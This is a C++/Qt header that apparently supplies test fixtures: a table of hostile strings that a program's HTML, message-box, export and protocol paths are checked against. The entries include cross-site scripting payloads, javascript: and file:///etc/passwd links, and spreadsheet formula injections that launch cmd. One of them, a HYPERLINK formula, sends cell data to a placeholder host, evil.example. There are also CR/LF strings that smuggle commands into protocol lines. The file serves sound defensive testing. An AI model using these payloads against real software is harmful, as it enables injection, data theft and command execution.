#pragma once

#include <QList>
#include <QString>

// Text from outside (a page, the exchange's chain, a server's reply, a typed
// field) written to do harm where a program takes it for more than text.
// Every route that carries such text into HTML, a message box, an export or
// a protocol line is walked over the same table.
struct HostileText
{
    const char *name;
    QString text;
};

inline QList<HostileText> hostileTexts()
{
    return {
        {"script element", QStringLiteral("<script>document.title='pwned'</script>Call Z")},
        {"quote closing an attribute", QStringLiteral("ZQ\" onmouseover=\"alert(1)")},
        {"single quote closing an attribute", QStringLiteral("ZQ' onmouseover='alert(1)")},
        {"picture with onerror", QStringLiteral("<img src=x onerror=alert(1)>")},
        {"table closed, heading opened", QStringLiteral("</table><h1>big</h1>")},
        {"link to a local file", QStringLiteral("<a href=\"file:///etc/passwd\">see</a>")},
        {"bold text", QStringLiteral("<b>bold</b>")},
        {"javascript target", QStringLiteral("javascript:alert(1)")},
        {"javascript target, entity colon", QStringLiteral("javascript&#58;alert(1)")},
        {"file target", QStringLiteral("file:///etc/passwd")},
        {"formula", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")")},
        {"formula at", QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0")},
        {"formula plus", QStringLiteral("+cmd|' /C notepad'!A0")},
        {"formula minus", QStringLiteral("-2+3+cmd|' /C calc'!A0")},
        {"CR", QStringLiteral("alt.test\rQUIT")},
        {"LF", QStringLiteral("alt.test\nQUIT")},
        {"CR LF", QStringLiteral("alt.test\r\nQUIT")},
    };
}
